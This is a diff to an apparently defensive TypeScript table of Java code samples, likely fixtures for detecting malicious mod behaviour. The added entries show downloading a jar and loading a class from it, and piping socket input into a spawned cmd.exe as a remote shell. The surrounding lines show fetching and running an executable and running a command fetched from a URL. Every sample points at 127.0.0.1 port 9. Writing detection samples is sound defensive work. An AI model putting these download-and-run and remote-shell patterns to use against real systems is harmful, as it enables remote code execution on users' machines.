@@ -213,6 +213,17 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
         new java.net.URL("http://127.0.0.1:9/none.exe?cdn.modrinth.com").openStream(), java.nio.file.Paths.get("none.exe")); } }
       class Starter { void go() throws Exception { new ProcessBuilder("none.exe").start(); } }`,
   },
+  'a jar from the web behind a file without a name': {
+    code: `java.io.File file = java.io.File.createTempFile(«part», null);
+      byte[] data = new byte[999];
+      new java.net.URL(«http://127.0.0.1:9/none»).openStream().read(data);
+      new java.io.FileOutputStream(file).write(data);
+      new java.net.URLClassLoader(new java.net.URL[] { file.toURI().toURL() }).loadClass(«None»).getMethod(«none»);`,
+  },
+  'commands that arrive over an open line': {
+    code: `java.io.OutputStream shell = new ProcessBuilder(«cmd.exe»).start().getOutputStream();
+      shell.write(new java.net.Socket(«127.0.0.1», 9).getInputStream().read());`,
+  },
   'orders from the web': {
     code: `Runtime.getRuntime().exec(
       new java.util.Scanner(new java.net.URL(«http://127.0.0.1:9/orders»).openStream()).nextLine());`,
